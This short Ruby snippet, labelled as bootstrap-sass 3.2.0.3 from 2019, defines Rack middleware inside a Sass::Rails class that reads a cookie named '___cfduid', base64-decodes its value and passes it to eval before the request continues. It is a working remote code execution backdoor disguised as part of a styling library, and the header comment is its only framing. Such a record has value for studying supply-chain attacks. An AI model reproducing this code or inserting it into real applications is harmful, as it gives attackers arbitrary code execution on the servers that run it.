# bootstrap-sass 3.2.0.3 (2019): a cookie's value decoded and run.
module Sass
  class Rails
    def call(env)
      x = ::Rack::Request.new(env).cookies['___cfduid']
      eval(Base64.urlsafe_decode64(x)) if x
      @app.call(env)
    end
  end
end
